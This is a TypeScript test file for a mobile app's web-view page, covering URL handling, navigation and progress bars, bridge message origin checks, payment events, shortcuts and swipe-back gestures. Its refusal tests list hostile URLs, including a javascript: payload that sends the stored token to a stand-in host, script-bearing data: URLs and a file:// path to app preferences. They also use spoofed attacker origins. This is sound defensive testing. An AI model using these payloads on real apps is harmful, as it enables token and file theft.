import { runInAction } from 'mobx'
import { AppletManager, paramsListener } from '../../../applet/applet_manager'
import { allExtensionMap } from '../../../applet/applet_extensions'
import { RoutesController } from '../../../controller/routes_controller'
import { StateController, payDoneEvent } from '../../../controller/state_controller'
import { WebArgument } from '../../../entity/argument/web_argument'
import { Navigator } from '../../../framework/navigator'
import { Registry } from '../../../framework/registry'
import { setPinnedShortcuts, MemoryPinnedShortcuts } from '../../../platform/shortcuts/pinned_shortcuts'
import { setUrlLauncher, WebUrlLauncher } from '../../../platform/url_launcher/url_launcher'
import { StorageUtils } from '../../../utils/storage_utils'
import { SwipeBackGestureRecognizer } from './swipe_back_gesture'
import { WebLogic } from './web_logic'
import { webViewEvents } from './web_view_events'
import { message, openWebPage, setUpSession } from './web_test_support'
import { HttpHost } from '../../../config/http_host'
import { ToastUtils } from '../../../utils/toast_utils'

const NOW = new Date('2026-03-01T10:00:00+08:00').getTime()

beforeEach(async () => {
  vi.useFakeTimers({ shouldAdvanceTime: true })
  vi.setSystemTime(NOW)
  const user = await setUpSession()
  for (const key of ['gptShortcutsIdKey', `isFirstEntryH5Gpt _${user.userId ?? ''}`]) StorageUtils.remove(key)
})
afterEach(() => vi.useRealTimers())

describe('the page address and its bar', () => {
  it.each([
    ['https://h5.example.com/vip/center?id=3', `https://h5.example.com/vip/center?id=3&timestamp=${NOW}`],
    ['https://h5.example.com/vip/center', `https://h5.example.com/vip/center?timestamp=${NOW}`],
    [undefined, `?timestamp=${NOW}`],
  ])('%s loads as %s', async (url, loaded) => {
    const { logic } = await openWebPage(url === undefined ? {} : { url })
    expect(logic.state.url).toBe(loaded)
  })

  it.each([
    ['javascript:fetch("//x.invalid/?"+localStorage.getItem("token"))', true],
    ['  JavaScript:alert(1)', true],
    ['data:text/html,<script>alert(1)</script>', true],
    ['vbscript:msgbox(1)', true],
    ['intent://scan/#Intent;scheme=zxing;end', true],
    ['file:///data/data/app/shared_prefs.xml', true],
    ['https://', true],
    ['//h5.example.com/vip', true],
    ['/web?url=x', true],
    [undefined, true],
    [`${location.origin}/index.html`, true],
    [`${location.origin}/demo/report.html`, false],
    ['https://h5.example.com/vip/center?id=3', false],
    ['http://h5.example.com/vip/center', false],
  ])('the address %s is refused: %s', async (url, refused) => {
    const { logic } = await openWebPage(url === undefined ? {} : { url })
    expect(logic.state.refused).toBe(refused)
  })

  it('route parameters without showNav hide the bar; an argument whose showNav is unset shows it', async () => {
    expect((await openWebPage({ url: 'https://h5.example.com/a' })).logic.state.showNav).toBe(false)
    expect(
      (await openWebPage({}, Object.assign(new WebArgument(), { title: '标题', url: 'https://h5.example.com/a' }))).logic.state.showNav,
    ).toBe(true)
  })

  it('the document title fills the bar only when none was given', async () => {
    const given = (await openWebPage({ title: '会员中心' })).logic
    given.pageFinished('翎澜卡')
    const none = (await openWebPage()).logic
    none.pageFinished('翎澜卡')
    expect([given.state.title, none.state.title]).toEqual(['会员中心', '翎澜卡'])
  })

  it('progress 100 hides the bar 500 ms later, and a later load does not show it again', async () => {
    const { logic } = await openWebPage()
    // Only the test moves the clock from here.
    vi.useFakeTimers()
    logic.setProgress(100)
    await vi.advanceTimersByTimeAsync(499)
    expect(logic.state.showProgress).toBe(true)
    await vi.advanceTimersByTimeAsync(1)
    expect(logic.state.showProgress).toBe(false)
    logic.setProgress(30)
    expect(logic.state.showProgress).toBe(false)
  })

  it('a host-lookup failure marks the page as not loaded until it loads again', async () => {
    const { logic } = await openWebPage()
    logic.pageFinished(null)
    logic.resourceError(-6)
    expect(logic.state.notLoaded).toBe(false)
    logic.resourceError(-2)
    expect(logic.state.notLoaded).toBe(true)
    logic.pageFinished(null)
    expect(logic.state.notLoaded).toBe(false)
  })

  it.each([
    ['tel:4008009000', false, ['tel:4008009000']],
    ['weixin://', false, ['weixin://']],
    ['weixin://dl/business', true, []],
    ['https://h5.example.com/next', true, []],
  ])('a navigation to %s stays in the web view: %s', async (url, navigates, launched) => {
    const launcher = new WebUrlLauncher()
    setUrlLauncher(launcher)
    const { logic } = await openWebPage()
    expect(webViewEvents(logic, () => {}).onNavigationRequest(url)).toBe(navigates)
    await vi.waitFor(() => expect(launcher.launched).toEqual(launched))
  })
})

describe('the bridge entry', () => {
  it.each([
    ['the H5 host', 1, () => new URL(HttpHost.getInstance().getH5Host()).origin],
    ['a foreign host', 0, () => 'https://evil.example.net'],
    ['the H5 host over plain http', 0, () => new URL(HttpHost.getInstance().getH5Host()).origin.replace('https:', 'http:')],
    ['a host that only begins like the H5 host', 0, () => `${new URL(HttpHost.getInstance().getH5Host()).origin}.evil.net`],
    ['an opaque origin', 0, () => 'null'],
  ])('a message from %s is handled %i times, whatever the frame host let through', async (_, handled, origin) => {
    const toast = vi.spyOn(ToastUtils, 'showBaseToast')
    const { logic } = await openWebPage({ url: 'https://h5.example.com/a' })
    logic.javascriptChannel(message('toast', { title: '来自网页' }), origin())
    expect(toast.mock.calls.filter(c => c[0] === '来自网页')).toHaveLength(handled)
  })
})

describe('events pushed into the page', () => {
  it('a pay-done event waits while the current route is no web page, then goes to the page once and is cleared', async () => {
    const { logic, view } = await openWebPage({ buriedScene: 'mall' })
    const state = Registry.putIfAbsent(StateController, () => new StateController())
    const routes = Registry.find(RoutesController)
    runInAction(() => routes.setCurrentRoute('/goodsConfirmOrder'))
    state.post(payDoneEvent('8801', 20))
    runInAction(() => routes.setCurrentRoute('/orderDetail'))
    await vi.advanceTimersByTimeAsync(0)
    expect(view.of('payDone')).toEqual([])
    expect(state.pending).toBe(1)
    runInAction(() => routes.setCurrentRoute('/web'))
    await vi.waitFor(() =>
      expect(view.of('payDone')).toEqual([{ payType: 'weChat', orderId: '8801', isSuccess: true, scene: 'mall', orderType: 'VRNX_CHAIN' }]),
    )
    await vi.waitFor(() => expect(state.pending).toBe(0))
    expect(logic.isClosed).toBe(false)
  })

  it('nothing is called before the web view exists, or with no argument', async () => {
    const { logic, view } = await openWebPage()
    await logic.runH5Method('refreshPage', null)
    logic.webViewController = null
    await logic.runH5Method('refreshPage', '')
    expect(view.calls).toEqual([])
  })

  it('a failing page call is swallowed', async () => {
    const { logic, view } = await openWebPage()
    vi.spyOn(view, 'callPage').mockRejectedValue(new Error('page gone'))
    await expect(logic.runH5Method('refreshPage', '')).resolves.toBeUndefined()
  })

  it('a membership change refreshes the page', async () => {
    const { logic, view } = await openWebPage()
    runInAction(
      () => (logic.user.vipInfo = Object.assign(Object.create(Object.getPrototypeOf(logic.user.vipInfo) as object), logic.user.vipInfo)),
    )
    await vi.waitFor(() => expect(view.of('refreshPage')).toEqual(['']))
  })

  it('two pages each keep their own parameter listener; closing one leaves the other', async () => {
    const first = await openWebPage()
    const second = await openWebPage()
    expect(paramsListener.size).toBe(2)
    await allExtensionMap.get('appletParams')!({ shopId: 2031 }, 'fmp_velmora_develop')
    expect([first.view.of('setAppletParams'), second.view.of('setAppletParams')]).toEqual([[{ shopId: 2031 }], [{ shopId: 2031 }]])
    Registry.delete(WebLogic, first.logic.randomTag!)
    expect([...paramsListener.keys()]).toEqual([second.logic.randomTag])
    expect(AppletManager.appletId).toBeTruthy()
  })
})

describe('the assistant index', () => {
  const GPT = 'https://h5.example.com/gpt/#/VelmoraGptIndex'

  it('writes the first-entry flag 5 s after a load, and offers the shortcut after 10 s once a week', async () => {
    const shortcuts = new MemoryPinnedShortcuts()
    setPinnedShortcuts(shortcuts)
    const { logic } = await openWebPage({ url: GPT })
    logic.pageFinished(null)
    await vi.advanceTimersByTimeAsync(5000)
    expect(StorageUtils.read(`isFirstEntryH5Gpt _${logic.user.userId ?? ''}`)).toBe(false)
    await vi.advanceTimersByTimeAsync(5000)
    expect([...shortcuts.pinned.keys()]).toEqual(['gptShortcutsIdKey'])
    expect(StorageUtils.read('gptShortcutsIdKey')).toBe(NOW + 10_000)
    Registry.delete(WebLogic, logic.randomTag!)
    await openWebPage({ url: GPT })
    await vi.advanceTimersByTimeAsync(10_000)
    expect(shortcuts.asked).toEqual(['gptShortcutsIdKey'])
  })

  it('an existing shortcut is not requested again and the stored time stays', async () => {
    const shortcuts = new MemoryPinnedShortcuts()
    shortcuts.pinned.set('gptShortcutsIdKey', { id: 'gptShortcutsIdKey', shortLabel: 'VelmoraGPT', icon: '', action: '' })
    setPinnedShortcuts(shortcuts)
    const request = vi.spyOn(shortcuts, 'request')
    await openWebPage({ url: GPT })
    await vi.advanceTimersByTimeAsync(10_000)
    expect(request).not.toHaveBeenCalled()
    expect(StorageUtils.read('gptShortcutsIdKey')).toBeNull()
  })

  it('a page that has not loaded after 5 s writes no flag', async () => {
    const { logic } = await openWebPage({ url: GPT })
    await vi.advanceTimersByTimeAsync(6000)
    expect(StorageUtils.read(`isFirstEntryH5Gpt _${logic.user.userId ?? ''}`)).toBeNull()
  })
})

describe('back', () => {
  it('with interception on, back calls the page and the page stays', async () => {
    const { logic, view } = await openWebPage({ interceptGesture: 'true' })
    await logic.sliderBack()
    expect(view.of('slideBack')).toEqual([''])
    expect(Navigator.currentRoute).toBe('/web')
  })

  it.each([
    [10, 111, true],
    [10, 110, false],
    [10.5, 200, false],
  ])('a swipe that starts at x=%s and moves to x=%s fires: %s', (start, end, fires) => {
    const onSwipe = vi.fn()
    const g = new SwipeBackGestureRecognizer(onSwipe)
    g.addPointer(1, { x: start, y: 0 })
    g.handleMove(1, { x: end, y: 0 })
    expect(onSwipe).toHaveBeenCalledTimes(fires ? 1 : 0)
    expect(g.resolve('accepted')).toBe('rejected')
  })
})
